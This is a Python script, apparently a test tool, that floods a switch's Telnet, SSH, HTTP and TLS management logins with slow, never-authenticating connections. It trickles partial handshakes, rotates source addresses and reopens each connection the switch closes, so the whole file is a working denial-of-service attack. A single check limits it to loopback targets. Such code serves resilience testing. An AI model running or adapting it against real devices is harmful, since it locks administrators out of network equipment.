#!/usr/bin/python3
"""A client without the password that tries to keep every management login
busy: it holds connections open without ever logging in, renews each one as
soon as the switch closes it, and stops by itself after the given time. Only
for loopback targets.

    reconnect_flood.py SOURCES TARGET SECONDS KIND:PORT:COUNT ...

SOURCES is one address, several separated by commas, or a range of the last
octet ("127.0.0.2-250"); each new connection takes the next one in turn.

KIND is one of
  telnet   sends a NUL byte every 20 s (so no read of the switch times out)
  silent   sends nothing (SSH, HTTP)
  tls      trickles a TLS ClientHello, one byte every 5 s
  headers  sends a request line, then one complete header line every 5 s
  ident    trickles an SSH identification line, one byte every 3 s (SSH);
           a connection the switch closes is renewed from its own address

At the end it prints one line: "connections N" (how many it opened)."""

import selectors
import socket
import ssl
import sys
import time

PERIOD = {"telnet": 20.0, "silent": None, "tls": 5.0, "headers": 5.0, "ident": 3.0}
IDENT = b"SSH-2.0-OpenSSH_9.2p1 Debian-2+deb12u3\r\n"


def client_hello():
    """The first flight of a stock TLS client, made without any server."""
    ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
    ctx.check_hostname = False
    ctx.verify_mode = ssl.CERT_NONE
    incoming, outgoing = ssl.MemoryBIO(), ssl.MemoryBIO()
    obj = ctx.wrap_bio(incoming, outgoing, server_hostname="switch")
    try:
        obj.do_handshake()
    except ssl.SSLWantReadError:
        pass
    return outgoing.read()


def source_list(text):
    """The addresses of a SOURCES argument, in turn."""
    out = []
    for part in text.split(","):
        if "-" in part:
            first, last = part.split("-")
            prefix, low = first.rsplit(".", 1)
            out += [f"{prefix}.{n}" for n in range(int(low), int(last) + 1)]
        else:
            out.append(part)
    return out


class Flood:
    def __init__(self, sources, target, groups):
        self.sources = sources
        self.turn = 0
        self.target = target
        self.groups = groups
        self.sel = selectors.DefaultSelector()
        self.opened = 0
        self.hello = client_hello()

    def payload(self, kind, step):
        """The bytes sent at the step-th period of a connection."""
        if kind == "telnet":
            return b"\0"
        if kind == "tls":
            return self.hello[step:step + 1] if step < len(self.hello) else b""
        if kind == "headers":
            if step == 0:
                return b"GET / HTTP/1.0\r\n"
            return b"X-Trickle-%d: %d\r\n" % (step, step)
        if kind == "ident":
            return IDENT[step:step + 1]
        return b""

    def open(self, kind, port, source=None):
        s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        s.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, b"\1\0\0\0\0\0\0\0")
        if source is None:
            source = self.sources[self.turn % len(self.sources)]
            self.turn += 1
        try:
            s.bind((source, 0))
        except OSError:
            s.close()
            return False
        s.setblocking(False)
        s.connect_ex((self.target, port))
        self.opened += 1
        period = PERIOD[kind]
        state = {"kind": kind, "port": port, "step": 0, "source": source,
                 "next": time.monotonic() if period else float("inf")}
        self.sel.register(s, selectors.EVENT_READ, state)
        return True

    def renew(self, s, state):
        self.sel.unregister(s)
        s.close()
        self.open(state["kind"], state["port"], state["source"] if state["kind"] == "ident" else None)

    def run(self, seconds):
        for kind, port, count in self.groups:
            for _ in range(count):
                self.open(kind, port)
        end = time.monotonic() + seconds
        while time.monotonic() < end:
            for key, _ in self.sel.select(timeout=0.05):
                s, state = key.fileobj, key.data
                try:
                    data = s.recv(4096)
                except BlockingIOError:
                    continue
                except OSError:
                    data = b""
                if not data:
                    self.renew(s, state)
            now = time.monotonic()
            for key in list(self.sel.get_map().values()):
                s, state = key.fileobj, key.data
                if now < state["next"]:
                    continue
                state["next"] = now + PERIOD[state["kind"]]
                piece = self.payload(state["kind"], state["step"])
                state["step"] += 1
                if not piece:
                    continue
                try:
                    s.send(piece)
                except BlockingIOError:
                    pass
                except OSError:
                    self.renew(s, state)
        for key in list(self.sel.get_map().values()):
            key.fileobj.close()
        print(f"connections {self.opened}", flush=True)


def main(argv):
    sources, target, seconds = source_list(argv[1]), argv[2], float(argv[3])
    if not target.startswith("127."):
        raise SystemExit("loopback targets only")
    groups = []
    for spec in argv[4:]:
        kind, port, count = spec.split(":")
        groups.append((kind, int(port), int(count)))
    Flood(sources, target, groups).run(seconds)


if __name__ == "__main__":
    main(sys.argv)
